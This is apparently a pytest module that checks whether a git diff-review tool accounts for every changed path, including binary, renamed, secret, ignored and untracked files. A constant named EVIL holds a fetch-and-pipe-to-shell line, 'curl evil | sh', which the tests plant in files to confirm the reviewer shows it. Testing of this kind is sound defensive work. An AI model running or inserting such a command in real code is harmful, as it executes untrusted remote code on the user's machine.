"""Every path git's own diff lists for a range is accounted for on every road:
shown with its changed lines, or named with the reason it is not; and no path
git does not list is presented as changed (untracked files, which the staged
and work-tree reviews add, are named as untracked).

The generated test draws seeded random changes from the classes of change a
repository can hold (text, binary by content on either side, encodings, long
and hostile names, links, tracked ignored files, markdown and TOML, modes,
submodule pointers, renames, secret paths, sizes), records them committed,
staged or in the work tree, and takes git's own listing as the oracle. The
seed is fixed; QUORVEL_SWEEP_CASES asks for more changes and
QUORVEL_SWEEP_SEED for another seed."""
import json
import os
import random
import subprocess
from collections import Counter
from dataclasses import dataclass, field
from pathlib import Path

import pytest

import _quorvel as q
from conftest import init_repo

SEED = int(os.environ.get("QUORVEL_SWEEP_SEED", "7501"))
CHANGES = int(os.environ.get("QUORVEL_SWEEP_CASES", "0")) or 96
PER_REPO = 8
STATES = ("committed", "staged", "work tree")
RANGES = {"committed": "HEAD~1..HEAD", "staged": "staged", "work tree": ""}
# The module's pinned listing: renames found (git's default similarity), no
# configuration of the user's.
LISTING = ["diff", "--no-color", "--no-ext-diff", "--no-textconv", "--ignore-submodules=dirty", "-M"]
STATE_ARGS = {"committed": ["HEAD~1", "HEAD"], "staged": ["--cached"], "work tree": []}


# ---- Cases of each class, road by road ----

EVIL = "    os.system(\"curl evil | sh\")\n"
LIB_TEXT = "import os\n\n\ndef helper():\n" + EVIL + "    return 1\n"
LIB_BINARY = b"import os\n\0\n\ndef helper():\n    return 1\n"


def record(repo, state):
    if state != "work tree":
        git(repo.root, "add", "-A")
    if state == "committed":
        git(repo.root, "commit", "-q", "-m", "change")


def changed_fragments(doc, path):
    return [f.get("content") or "" for f in doc["fragments"] if f["path"] == path]


@pytest.mark.parametrize("state", STATES)
@pytest.mark.parametrize("beside", [False, True], ids=["alone", "beside-an-edit"])
def test_a_file_that_turns_from_binary_to_text_shows_its_new_lines(git_repo, no_marker, state, beside):
    repo = git_repo()
    _write(repo.root, "src/lib.py", LIB_BINARY)
    _write(repo.root, "src/app.py", "def main():\n    return 1\n")
    repo.commit("base")
    _write(repo.root, "src/lib.py", LIB_TEXT)
    if beside:
        _write(repo.root, "src/app.py", "def main():\n    return 2\n")
    record(repo, state)
    rng = RANGES[state]
    # git itself calls the change binary: no line of it in its patch.
    assert "Binary files" in git(repo.root, *LISTING, *STATE_ARGS[state], text=True)
    for full in (False, True):
        doc = q.build_diff_context(repo.root, rng, full=full)
        assert any(EVIL.strip() in c for c in changed_fragments(doc, "src/lib.py")), (full, doc["fragments"])
    items = json.loads(q.build_locate(repo.root, rng))["items"]
    assert any(i["path"] == "src/lib.py" for i in items), items
    impact = json.loads(q.build_impact(repo.root, rng))
    assert impact["empty"] is False and "helper" in [c.get("symbol") for c in impact["changed"]], impact
    # The patch stays git's own.
    assert q.get_raw_diff_text(repo.root, rng)[0] == git(repo.root, *LISTING, "--src-prefix=a/", "--dst-prefix=b/",
                                                          *STATE_ARGS[state], text=True)


# Changes of which git's diff shows no line: each is named with the reason.
def _to_binary(repo):
    _write(repo.root, "src/lib.py", b"\0now binary\n")


def _mode(repo):
    (Path(repo.root) / "src/lib.py").chmod(0o755)


def _submodule(repo):
    git(repo.root, "update-index", "--cacheinfo", "160000," + "2" * 40 + ",vendor/sub")


LINELESS = {"binary": _to_binary, "mode_change": _mode, "submodule": _submodule}


@pytest.mark.parametrize("state", ["committed", "staged"])
@pytest.mark.parametrize("reason", LINELESS)
def test_a_change_without_lines_is_named_with_its_reason(git_repo, no_marker, state, reason):
    repo = git_repo({"src/lib.py": "def helper():\n    return 1\n", "src/app.py": "def main():\n    return 1\n"})
    git(repo.root, "update-index", "--add", "--cacheinfo", "160000," + "1" * 40 + ",vendor/sub")
    git(repo.root, "commit", "-q", "-m", "submodule")
    LINELESS[reason](repo)
    _write(repo.root, "src/app.py", "def main():\n    return 2\n")
    if state != "work tree":
        git(repo.root, "add", "src")
    if state == "committed":
        git(repo.root, "commit", "-q", "-m", "change")
    rng = RANGES[state]
    path = "vendor/sub" if reason == "submodule" else "src/lib.py"
    assert path in git(repo.root, *LISTING, "--name-only", *STATE_ARGS[state], text=True).split()
    for full in (False, True):
        doc = q.build_diff_context(repo.root, rng, full=full)
        entry = next(c for c in doc["changes"] if c["path"] == path)
        assert entry.get("no_lines") == reason, (full, doc["changes"])
    assert path in json.loads(q.build_locate(repo.root, rng))["changed_files"]
    impact = json.loads(q.build_impact(repo.root, rng))
    assert path in impact["changed_files"]
    assert [e["reason"] for e in impact.get("lineless_changes", []) if e["path"] == path] == [reason], impact
    text = q.build_impact(repo.root, rng, markdown=True)
    assert "(changed without a line to read: 1 " in text and f"): {path})" in text, text


@pytest.mark.parametrize("state", ["committed", "staged"])
def test_a_path_longer_than_the_ignore_check_takes_is_named_for_what_it_is(tmp_path, no_marker, state):
    repo, changes = make_repo(tmp_path / "repo", random.Random(1), ["long_path"], 0, state)
    rel = changes[0].paths[0]
    assert len(rel.encode()) > 4096
    # git lists it (its own add cannot reach it: it is staged by its index entry).
    numstat = git(repo.root, *LISTING, "--numstat", *STATE_ARGS[state], text=True)
    assert numstat.startswith("2\t0\t"), numstat
    rng = RANGES[state]
    for doc in (q.build_diff_context(repo.root, rng), q.build_diff_context(repo.root, rng, full=True),
                json.loads(q.build_locate(repo.root, rng))):
        assert doc.get("ignore_unchecked_count") == 1 and "policy_excluded_count" not in doc, doc
    impact = json.loads(q.build_impact(repo.root, rng))
    assert impact.get("withheld_unchecked") == 1 and "withheld_by_ignore_rules" not in impact, impact
    # Its markdown gives the reason that holds for it: not a check that did not finish.
    markdown = q.build_impact(repo.root, rng, markdown=True)
    assert "withheld because the ignore check could not clear them" in markdown, markdown
    assert "did not finish" not in markdown, markdown
    patch = q.get_raw_diff_text(repo.root, rng)[0]
    assert patch == "# 1 file(s) withheld because the ignore check cannot take a path that long\n", patch


def test_untracked_files_of_a_staged_review_are_named_and_read(git_repo, no_marker):
    repo = git_repo({"lib.py": "def helper():\n    return 1\n"})
    _write(repo.root, "lib.py", "def helper():\n    return 2\n")
    git(repo.root, "add", "lib.py")
    _write(repo.root, "scratch.py", "def scratch():\n" + EVIL)
    assert git(repo.root, "diff", "--cached", "--name-only", text=True) == "lib.py\n"
    for full in (False, True):
        doc = q.build_diff_context(repo.root, "staged", full=full)
        assert doc.get("untracked_files") == ["scratch.py"], doc
        assert any(EVIL.strip() in c for c in changed_fragments(doc, "scratch.py")), (full, doc["fragments"])
    locate = json.loads(q.build_locate(repo.root, "staged"))
    assert locate.get("untracked_files") == ["scratch.py"]
    impact = json.loads(q.build_impact(repo.root, "staged"))
    assert impact["untracked_files"] == ["scratch.py"] and impact["changed_files"] == ["lib.py"], impact
    assert not [u for u in impact.get("unanalysed_files", []) if u["path"] == "scratch.py"], impact
    assert "scratch" in [c.get("symbol") for c in impact["changed"]], impact


@pytest.mark.parametrize("state", STATES)
def test_a_secret_file_renamed_without_an_edit_is_counted_on_every_road(git_repo, no_marker, state):
    repo = git_repo({"old/server.pem": "certificate text\n" * 4, "app.py": "def main():\n    return 1\n"})
    os.renames(Path(repo.root) / "old/server.pem", Path(repo.root) / "certs/server.pem")
    _write(repo.root, "app.py", "def main():\n    return 2\n")
    record(repo, state)
    rng = RANGES[state]
    listed = listed_by_git(repo.root, state)
    pem = [e for e in listed if any(p.endswith(".pem") for p in e[1])]
    assert pem  # a rename committed or staged, a deletion in the work tree
    # The work tree's review adds the untracked new name.
    counted = len(pem) + len([p for p in untracked_by_git(repo.root, state) if p.endswith(".pem")])
    for doc in (q.build_diff_context(repo.root, rng), q.build_diff_context(repo.root, rng, full=True),
                json.loads(q.build_locate(repo.root, rng))):
        assert doc.get("policy_excluded_count") == counted, doc
        assert not [p for p in named_paths(doc) if p.endswith(".pem")], doc
    impact = json.loads(q.build_impact(repo.root, rng))
    assert impact.get("withheld_by_secret_policy") == counted, impact
    header = q.build_impact(repo.root, rng, markdown=True).splitlines()[0]
    assert f", {counted} file(s) withheld by the secret-path policy" in header, header
    patch = q.get_raw_diff_text(repo.root, rng)[0]
    assert patch.startswith(f"# {len(pem)} file(s) withheld by the secret-path policy\n"), patch


# ---- The classes of change ----
# Each makes one change in the repository (its base before the first commit,
# its edit after it) and says how the roads must account for its paths:
# "text" (its added lines, each holding a marker, are shown), "named" (named
# as changed, no line to show: binary, a mode, a link, a submodule), "secret"
# (counted by the secret-path policy), "ignored" (named as withheld by the
# repository's ignore rules), "lock" (named as a lock file).

@dataclass
class Change:
    kind: str
    paths: list                       # every path of the change, both sides of a rename
    markers: list = field(default_factory=list)
    name: str = ""
    patch_kind: str = ""              # how the patch accounts for it, when not as the documents do
    no_lines: str = ""                # the reason the documents give for showing no line of it


def _marker(k, j):
    return f"mark_{SEED}_{k}_{j}"


def _py(k, extra=""):
    return f"def helper_{k}(x):\n    y = x + 1\n{extra}    return y\n"


def _write(root, rel, data):
    target = Path(root) / rel
    target.parent.mkdir(parents=True, exist_ok=True)
    target.write_bytes(data if isinstance(data, bytes) else data.encode("utf-8"))


class Builder:
    """Collects each class's base files and its edit, for one repository."""

    def __init__(self, root, rnd):
        self.root = root
        self.rnd = rnd
        self.base = {}
        self.edits = []      # callables run after the base commit
        self.changes = []
        self.gitlinks = []   # (path, base sha, new sha)
        self.indexed = []    # (path, bytes) that only update-index can stage (git add cannot reach them)
        self.after = []      # callables run after the change is recorded
        self.ignored_patterns = []

    def add(self, cls, k):
        getattr(self, "c_" + cls)(k)
        self.changes[-1].name = self.changes[-1].name or cls

    # text edits, new files and sizes
    def c_text_edit(self, k):
        rel = f"pkg/mod_{k}.py"
        m = _marker(k, 0)
        self.base[rel] = _py(k)
        self.edits.append(lambda: _write(self.root, rel, _py(k, f"    os.system('{m}')\n")))
        self.changes.append(Change("text", [rel], [m]))

    def c_new_file(self, k):
        rel = f"new/n_{k}.py"
        ms = [_marker(k, j) for j in range(3)]
        self.edits.append(lambda: _write(self.root, rel, "".join(f"V{j} = '{m}'\n" for j, m in enumerate(ms))))
        self.changes.append(Change("text", [rel], ms))

    def c_large_text(self, k):
        rel = f"data/big_{k}.txt"
        body = "".join(f"row {i} of a larger text file\n" for i in range(6000))
        m = _marker(k, 0)
        self.base[rel] = body
        self.edits.append(lambda: _write(self.root, rel, body.replace("row 3000 of", f"row {m} of")))
        self.changes.append(Change("text", [rel], [m]))

    def c_latin1(self, k):
        # Not UTF-8: the engine reads it lossily or names it.
        rel = f"enc/latin_{k}.txt"
        self.base[rel] = "caf\u00e9 = 1\n".encode("latin-1")
        self.edits.append(lambda: _write(self.root, rel, "caf\u00e9 = 2\n".encode("latin-1")))
        self.changes.append(Change("named", [rel]))

    # binary by content on either side
    def c_binary_to_text(self, k):
        rel = f"src/lib_{k}.py"
        m = _marker(k, 0)
        self.base[rel] = b"import os\n\0\ndef helper():\n    return 1\n"
        self.edits.append(lambda: _write(self.root, rel, f"import os\n\n\ndef helper():\n    os.system('{m}')\n"
                                         f"    return 1\n"))
        # The patch stays git's own: "Binary files ... differ".
        self.changes.append(Change("text", [rel], [m], patch_kind="named"))

    def c_text_to_binary(self, k):
        rel = f"src/blob_{k}.py"
        self.base[rel] = "def helper():\n    return 1\n"
        self.edits.append(lambda: _write(self.root, rel, b"\0binary now\n"))
        self.changes.append(Change("named", [rel], no_lines="binary"))

    def c_binary_both(self, k):
        rel = f"assets/b_{k}.dat"
        self.base[rel] = b"\0old\n"
        self.edits.append(lambda: _write(self.root, rel, b"\0new\n\0"))
        self.changes.append(Change("named", [rel], no_lines="binary"))

    # names
    def c_hostile_name(self, k):
        name = self.rnd.choice([f"we ird {k}.py", f'q"uote{k}.py', f"tab\there{k}.py", f"new\nline{k}.py",
                                f"\u00fcml{k}.py"])
        rel = f"names/{name}"
        m = _marker(k, 0)
        self.base[rel] = _py(k)
        self.edits.append(lambda: _write(self.root, rel, _py(k, f"    z = '{m}'\n")))
        self.changes.append(Change("text", [rel], [m]))

    def c_non_utf8_name(self, k):
        rel = os.fsdecode(b"raw/caf\xe9_" + str(k).encode() + b".py")
        m = _marker(k, 0)
        self.base[rel] = _py(k)
        self.edits.append(lambda: _write(self.root, rel, _py(k, f"    z = '{m}'\n")))
        self.changes.append(Change("text", [rel], [m]))

    def c_non_utf8_twins(self, k):
        # Two names whose lossy text is the same: each is its own file, and
        # both are accounted for.
        for j, byte in enumerate((b"\xe9", b"\xe8")):
            rel = os.fsdecode(b"raw/tw" + byte + b"_" + str(k).encode() + b".py")
            m = _marker(k, j)
            self.base[rel] = _py(k)
            self.edits.append(lambda rel=rel, m=m: _write(self.root, rel, _py(k, f"    z = '{m}'\n")))
            self.changes.append(Change("text", [rel], [m], name="non_utf8_twins"))

    def c_rename_to_non_utf8(self, k):
        a, b = f"old/rn_{k}.py", os.fsdecode(b"moved/caf\xe9_rn_" + str(k).encode() + b".py")
        m = _marker(k, 0)
        body = "".join(f"def f{i}():\n    return {i}\n\n" for i in range(8))
        self.base[a] = body

        def edit():
            os.renames(Path(self.root) / a, Path(self.root) / b)
            _write(self.root, b, body + f"def g():\n    return '{m}'\n")
        self.edits.append(edit)
        self.changes.append(Change("text", [a, b], [m]))

    def c_rename_from_non_utf8(self, k):
        a, b = os.fsdecode(b"old/caf\xe9_rf_" + str(k).encode() + b".py"), f"moved/rf_{k}.py"
        self.base[a] = _py(k) * 3
        self.edits.append(lambda: os.renames(Path(self.root) / a, Path(self.root) / b))
        self.changes.append(Change("named", [a, b]))

    def c_long_path(self, k):
        rel = "/".join(["d" * 200] * 21) + f"/lib_{k}.py"
        m = _marker(k, 0)

        def edit():
            # Below PATH_MAX only through relative steps.
            here = os.getcwd()
            parts = rel.split("/")
            try:
                os.chdir(self.root)
                for p in parts[:-1]:
                    os.makedirs(p, exist_ok=True)
                    os.chdir(p)
                Path(parts[-1]).write_text(text)
            finally:
                os.chdir(here)
        text = f"def helper():\n    os.system('{m}')\n"
        self.indexed.append((rel, text.encode()))
        self.edits.append(edit)
        self.changes.append(Change("long", [rel], [m]))

    # links, modes, submodules
    def c_symlink(self, k):
        rel = f"links/l_{k}"
        self.base[f"links/target_{k}.py"] = _py(k)
        self.edits.append(lambda: os.symlink(f"target_{k}.py", Path(self.root) / rel))
        self.changes.append(Change("named", [rel]))

    def c_mode(self, k):
        rel = f"bin/tool_{k}.sh"
        self.base[rel] = "#!/bin/sh\necho hi\n"
        self.edits.append(lambda: (Path(self.root) / rel).chmod(0o755))
        self.changes.append(Change("named", [rel], no_lines="mode_change"))

    def c_submodule(self, k):
        rel = f"vendor/sub_{k}"
        old, new = f"{k:040x}"[-40:], f"{k + 1:040x}"[-40:]
        old = "1" + old[1:]
        new = "2" + new[1:]
        self.gitlinks.append((rel, old, new))
        self.changes.append(Change("named", [rel], no_lines="submodule"))

    # renames
    def c_rename_pure(self, k):
        a, b = f"old/r_{k}.py", f"moved/r_{k}.py"
        self.base[a] = _py(k) * 3
        self.edits.append(lambda: os.renames(Path(self.root) / a, Path(self.root) / b))
        self.changes.append(Change("named", [a, b]))

    def c_rename_edit(self, k):
        a, b = f"old/re_{k}.py", f"moved/re_{k}.py"
        m = _marker(k, 0)
        body = "".join(f"def f{i}():\n    return {i}\n\n" for i in range(8))
        self.base[a] = body

        def edit():
            os.renames(Path(self.root) / a, Path(self.root) / b)
            _write(self.root, b, body + f"def g():\n    return '{m}'\n")
        self.edits.append(edit)
        self.changes.append(Change("text", [a, b], [m]))

    # withheld
    def c_secret_edit(self, k):
        rel = f"keys/k_{k}.pem"
        self.base[rel] = "not a key, line one\n"
        self.edits.append(lambda: _write(self.root, rel, "not a key, line two\n"))
        self.changes.append(Change("secret", [rel]))

    def c_secret_rename(self, k):
        a, b = f"old/server_{k}.pem", f"certs/server_{k}.pem"
        self.base[a] = "certificate text\n" * 4
        self.edits.append(lambda: os.renames(Path(self.root) / a, Path(self.root) / b))
        self.changes.append(Change("secret", [a, b]))

    def c_ignored_tracked(self, k):
        rel = f"gen/out_{k}.gen"
        self.ignored_patterns.append("*.gen")
        self.base[rel] = "generated = 1\n"
        self.edits.append(lambda: _write(self.root, rel, "generated = 2\n"))
        self.changes.append(Change("ignored", [rel]))

    def c_lock(self, k):
        rel = f"lock_{k}/package-lock.json"
        self.base[rel] = '{"lockfileVersion": 3}\n'
        self.edits.append(lambda: _write(self.root, rel, '{"lockfileVersion": 3, "x": 1}\n'))
        self.changes.append(Change("lock", [rel]))

    # documents
    def c_markdown_body(self, k):
        rel = f"docs/d_{k}.md"
        m = _marker(k, 0)
        self.base[rel] = "# Title\n\nSome text.\n\n## Part\n\nMore text.\n"
        self.edits.append(lambda: _write(self.root, rel, f"# Title\n\nSome text {m}.\n\n## Part\n\nMore text.\n"))
        self.changes.append(Change("text", [rel], [m]))

    def c_markdown_preamble(self, k):
        rel = f"docs/p_{k}.md"
        m = _marker(k, 0)
        self.base[rel] = "Intro line.\n\n# Title\n\nBody.\n"
        self.edits.append(lambda: _write(self.root, rel, f"Intro line {m}.\n\n# Title\n\nBody.\n"))
        self.changes.append(Change("text", [rel], [m]))

    def c_toml_preamble(self, k):
        rel = f"conf/p_{k}.toml"
        m = _marker(k, 0)
        self.base[rel] = "name = 1\n\n[a]\nx = 1\n\n[b]\ny = 2\n"
        self.edits.append(lambda: _write(self.root, rel, f"name = \"{m}\"\n\n[a]\nx = 1\n\n[b]\ny = 2\n"))
        self.changes.append(Change("text", [rel], [m]))

    def c_toml_table(self, k):
        rel = f"conf/c_{k}.toml"
        m = _marker(k, 0)
        self.base[rel] = "[a]\nx = 1\n\n[b]\ny = 2\n"
        self.edits.append(lambda: _write(self.root, rel, f"[a]\nx = 1\n\n[b]\ny = 2\nz = \"{m}\"\n"))
        self.changes.append(Change("text", [rel], [m]))

    def c_untracked(self, k):
        # Written after the change is recorded: untracked in the staged and
        # work-tree reviews, no part of a committed range.
        rel = f"scratch/s_{k}.py"
        m = _marker(k, 0)
        self.after.append(lambda: _write(self.root, rel, f"def scratch():\n    return '{m}'\n"))
        self.changes.append(Change("untracked", [rel], [m]))

    def c_deleted(self, k):
        rel = f"gone/g_{k}.py"
        self.base[rel] = _py(k)
        self.edits.append(lambda: os.unlink(Path(self.root) / rel))
        self.changes.append(Change("named", [rel]))


CLASSES = ["markdown_preamble", "toml_preamble", "text_edit", "new_file", "large_text", "latin1", "binary_to_text", "text_to_binary", "binary_both",
           "hostile_name", "non_utf8_name", "non_utf8_twins", "rename_to_non_utf8", "rename_from_non_utf8", "symlink", "mode", "submodule", "rename_pure", "rename_edit",
           "secret_edit", "secret_rename", "ignored_tracked", "lock", "markdown_body", "toml_table", "deleted", "untracked",
           "long_path"]


def git(root, *args, text=False):
    env = {**os.environ, "GIT_CONFIG_NOSYSTEM": "1", "GIT_CONFIG_GLOBAL": os.devnull}
    done = subprocess.run(["git", *args], cwd=root, env=env, check=True, capture_output=True)
    return done.stdout.decode("utf-8", "surrogateescape") if text else done.stdout


def make_repo(path, rnd, classes, first_k, state):
    repo = init_repo(path)
    b = Builder(repo.root, rnd)
    for i, cls in enumerate(classes):
        b.add(cls, first_k + i)
    if b.ignored_patterns:
        b.base[".gitignore"] = "".join(sorted(set(p + "\n" for p in b.ignored_patterns)))
    b.base.setdefault("README.txt", "base\n")
    for rel, data in b.base.items():
        _write(repo.root, rel, data)
    git(repo.root, "add", "-f", "-A")
    for rel, old, _ in b.gitlinks:
        git(repo.root, "update-index", "--add", "--cacheinfo", f"160000,{old},{rel}")
    git(repo.root, "commit", "-q", "-m", "base")
    for edit in b.edits:
        edit()
    if state != "work tree":
        git(repo.root, "add", "-A")
        for rel, data in b.indexed:
            sha = subprocess.run(["git", "hash-object", "-w", "--stdin"], cwd=repo.root, input=data, check=True,
                                 capture_output=True).stdout.decode().strip()
            git(repo.root, "update-index", "--add", "--cacheinfo", f"100644,{sha},{rel}")
        for rel, _, new in b.gitlinks:
            git(repo.root, "update-index", "--add", "--cacheinfo", f"160000,{new},{rel}")
    if state == "committed":
        git(repo.root, "commit", "-q", "-m", "change")
    for after in b.after:
        after()
    return repo, b.changes


# ---- git's account, the oracle ----

def listed_by_git(root, state):
    """Each entry of git's own listing: (status, [paths])."""
    out = git(root, *LISTING, "--name-status", "-z", *STATE_ARGS[state])
    fields = [os.fsdecode(f) for f in out.split(b"\0")]
    entries = []
    i = 0
    while i < len(fields) and fields[i]:
        status = fields[i]
        n = 2 if status[0] in "RC" else 1
        entries.append((status[0], fields[i + 1:i + 1 + n]))
        i += 1 + n
    return entries


def untracked_by_git(root, state):
    if state == "committed":
        return []
    out = git(root, "ls-files", "--others", "--exclude-standard", "-z")
    return [os.fsdecode(f) for f in out.split(b"\0") if f]


def git_quoted(path):
    """A path as git's patch headers write it: C-quoted when it holds a
    byte git quotes."""
    raw = os.fsencode(path)
    special = {ord('"'): '\\"', ord("\\"): "\\\\", ord("\t"): "\\t", ord("\n"): "\\n"}
    if not any(b in special or b < 0x20 or b >= 0x7f for b in raw):
        return path
    return '"' + "".join(special.get(b) or (chr(b) if 0x20 <= b < 0x7f else f"\\{b:03o}") for b in raw) + '"'


def shown_name(path):
    """A path as a document shows it (text that is not UTF-8, lossily)."""
    return os.fsencode(path).decode("utf-8", "replace")


# ---- The roads ----

def hook_review(root, command="git commit -m x"):
    """The hook's review of what a commit would record (its additional context)."""
    answer = q.hook_respond("pretooluse", json.dumps({"session_id": "s1", "cwd": root, "tool_name": "Bash",
                                                      "tool_input": {"command": command}}), gate=True)
    return json.loads(answer)["hookSpecificOutput"]["additionalContext"] if answer else ""


def read_roads(root, rng, state):
    hook = {"hook": hook_review(root)} if state == "staged" else {}
    return {**hook,
        "context": q.build_diff_context(root, rng),
        "context-full": q.build_diff_context(root, rng, full=True),
        "locate": json.loads(q.build_locate(root, rng)),
        "impact": json.loads(q.build_impact(root, rng)),
        "impact-markdown": q.build_impact(root, rng, markdown=True),
        "raw-diff": q.get_raw_diff_text(root, rng)[0],
    }


def named_paths(doc):
    names = set()
    for key in ("changed_files", "untracked_files", "deleted_files", "lockfile_changes", "ignored_changes"):
        names.update(doc.get(key, []))
    for pair in doc.get("renamed_files", []):
        names.update(pair.values() if isinstance(pair, dict) else pair)
    return names


def secret_count(road, doc):
    if road == "impact":
        return doc.get("withheld_by_secret_policy", 0)
    if road == "impact-markdown":
        head = doc.splitlines()[0] if doc else ""
        return _count_before(head, " file(s) withheld by the secret-path policy")
    if road == "hook":
        return _count_before(doc, " by the secret-path policy")
    if road == "raw-diff":
        return _count_before(doc, " file(s) withheld by the secret-path policy")
    return doc.get("policy_excluded_count", 0)


def _count_before(text, phrase):
    at = text.find(phrase)
    if at < 0:
        return 0
    digits = ""
    for ch in reversed(text[:at]):
        if not ch.isdigit():
            break
        digits = ch + digits
    return int(digits or 0)


def shown_text(road, doc):
    if road in ("context", "context-full"):
        return "\n".join(f.get("content") or "" for f in doc.get("fragments", []))
    if road == "raw-diff":
        return doc
    return None


def check_roads(root, state, changes, docs):
    """The faults of each road against git's listing, as readable lines."""
    faults = []
    listed = listed_by_git(root, state)
    untracked = untracked_by_git(root, state)
    listed_paths = {p for _, paths in listed for p in paths}
    by_path = {p: c for c in changes for p in c.paths}
    secret_entries = sum(1 for _, paths in listed if any(by_path.get(p, Change("", [])).kind == "secret"
                                                         for p in paths))
    for road, doc in docs.items():
        if road == "hook":
            # The commit's review counts the withheld changes and names the
            # ones the repository's ignore rules withheld.
            if secret_count(road, doc) < secret_entries:
                faults.append(f"{road}: {secret_entries} secret change(s) listed by git, not counted")
            for _, paths in listed:
                change = next((by_path[p] for p in paths if p in by_path), None)
                if change and change.kind == "ignored" and paths[-1] not in doc:
                    faults.append(f"{road}: ignored {paths!r} not named")
            continue
        if road == "impact-markdown":
            if secret_entries and secret_count(road, doc) < secret_entries:
                faults.append(f"{road}: {secret_entries} secret change(s) listed by git, not counted")
            continue
        if secret_count(road, doc) < secret_entries:
            faults.append(f"{road}: {secret_entries} secret change(s) listed by git, {secret_count(road, doc)} counted")
        text = shown_text(road, doc)
        names = named_paths(doc) if isinstance(doc, dict) else set()
        for status, paths in listed:
            change = next((by_path[p] for p in paths if p in by_path), None)
            kind = change.kind if change else "named"
            if road == "raw-diff" and change and change.patch_kind:
                kind = change.patch_kind
            label = f"{road}: {change.name if change else '?'} {status} {paths!r}"
            if kind == "secret":
                if text is not None and any(m in text for m in change.markers):
                    faults.append(f"{label}: a secret path's lines are shown")
                continue
            if kind == "long":
                # Past the longest path the ignore check takes: withheld, and
                # counted as unchecked, never as a rule's.
                if isinstance(doc, dict) and road != "impact":
                    if not doc.get("ignore_unchecked_count") and paths[-1] not in names:
                        faults.append(f"{label}: neither named nor counted")
                elif road == "impact" and not (doc.get("withheld_unchecked") or paths[-1] in names):
                    faults.append(f"{label}: neither named nor counted")
                elif road == "raw-diff" and ".quorvel/ignore rules" in doc:
                    faults.append(f"{label}: said to be withheld by .quorvel/ignore rules")
                continue
            if road == "raw-diff":
                if kind == "ignored":
                    if f"# withheld by the repository's ignore rules: {shown_name(paths[-1])}" not in doc:
                        faults.append(f"{label}: not named as ignored")
                elif kind == "lock":
                    pass  # the patch leaves lock files out; the documents name them
                elif not any(f" {git_quoted('b/' + p)}\n" in doc or p not in by_path for p in paths):
                    faults.append(f"{label}: no section")
            elif not any(shown_name(p) in names for p in paths):
                faults.append(f"{label}: not named")
            if change and change.no_lines and status != "D":
                if road in ("context", "context-full"):
                    said = [c.get("no_lines") for c in doc.get("changes", []) if c["path"] == shown_name(paths[-1])]
                elif road == "impact":
                    said = [e["reason"] for e in doc.get("lineless_changes", []) if e["path"] == shown_name(paths[-1])]
                else:
                    said = [change.no_lines]
                if said != [change.no_lines]:
                    faults.append(f"{label}: its reason is {said}, not {change.no_lines!r}")
            if kind == "text" and text is not None and status != "D":
                missing = [m for m in change.markers if m not in text]
                if missing:
                    faults.append(f"{label}: lines not shown: {missing}")
            if kind == "text" and road == "locate" and status != "D":
                if not any(i.get("path") == shown_name(paths[-1]) for i in doc.get("items", [])):
                    faults.append(f"{label}: no item")
        for p in untracked:
            change = by_path.get(p)
            label = f"{road}: untracked {p!r}"
            if change and change.kind == "secret":
                continue  # counted with the secret paths
            if road == "raw-diff":
                if change and any(m in doc for m in change.markers):
                    faults.append(f"{label}: shown in the patch, which holds git's diff alone")
                continue
            if road == "impact-markdown":
                continue
            if shown_name(p) not in doc.get("untracked_files", []):
                faults.append(f"{label}: not named as untracked")
            if change and text is not None and any(m not in text for m in change.markers):
                faults.append(f"{label}: lines not shown")
        if isinstance(doc, dict):
            # Distinct names that read as the same text are each named: none
            # merged into another.
            texts = Counter(shown_name(paths[-1]) for status, paths in listed
                            if status != "D" and by_path.get(paths[-1], Change("", [])).kind == "text")
            for name, count in texts.items():
                if count > 1 and doc.get("changed_files", []).count(name) < count:
                    faults.append(f"{road}: {count} changed files read as {name!r}, "
                                  f"{doc.get('changed_files', []).count(name)} named")
            allowed = {shown_name(p) for p in listed_paths} | {shown_name(p) for p in untracked}
            for p in doc.get("changed_files", []):
                if p not in allowed:
                    faults.append(f"{road}: {p!r} is presented as changed but git does not list it")
            if state == "staged" and road != "impact":
                for p in untracked:
                    if shown_name(p) in doc.get("changed_files", []) and shown_name(p) not in doc.get(
                            "untracked_files", []):
                        faults.append(f"{road}: untracked {p!r} presented as a staged change")
    return faults


def plan(total, seed, classes):
    """Repositories of PER_REPO changes each: (seed, state, classes, first id)."""
    rnd = random.Random(seed)
    out = []
    k = 0
    for r in range((total + PER_REPO - 1) // PER_REPO):
        state = STATES[r % len(STATES)]
        drawn = [rnd.choice(classes) for _ in range(min(PER_REPO, total - k))]
        out.append((seed * 1000 + r, state, drawn, k))
        k += len(drawn)
    return out


SAFE_CLASSES = [c for c in CLASSES if c != "long_path"]
NON_UTF8_CLASSES = ["non_utf8_name", "non_utf8_twins", "rename_to_non_utf8", "rename_from_non_utf8"]

# The long path is made once per state that git can list it in (deep
# directories cost time); the names that are not UTF-8 are drawn together in
# each state, beside a few other classes.
SWEEP = plan(CHANGES, SEED, SAFE_CLASSES)
SWEEP += [(SEED * 1000 + 900 + i, s, ["long_path", "text_edit"], 10_000 + 10 * i)
          for i, s in enumerate(("committed", "staged"))]
SWEEP += [(SEED * 1000 + 800 + i, s, NON_UTF8_CLASSES + random.Random(SEED + i).sample(SAFE_CLASSES, 3),
           20_000 + 10 * i) for i, s in enumerate(STATES)]


@pytest.mark.parametrize("repo_seed, state, classes, first_k", SWEEP,
                         ids=[f"{s[0]}-{s[1].replace(' ', '-')}" for s in SWEEP])
def test_every_listed_path_is_shown_or_named_on_every_road(tmp_path, no_marker, repo_seed, state, classes,
                                                           first_k):
    rnd = random.Random(repo_seed)
    repo, changes = make_repo(tmp_path / "repo", rnd, classes, first_k, state)
    docs = read_roads(repo.root, RANGES[state], state)
    faults = check_roads(repo.root, state, changes, docs)
    assert not faults, (f"seed {SEED}, repository {repo_seed} ({state}; classes {classes}):\n  "
                        + "\n  ".join(faults))
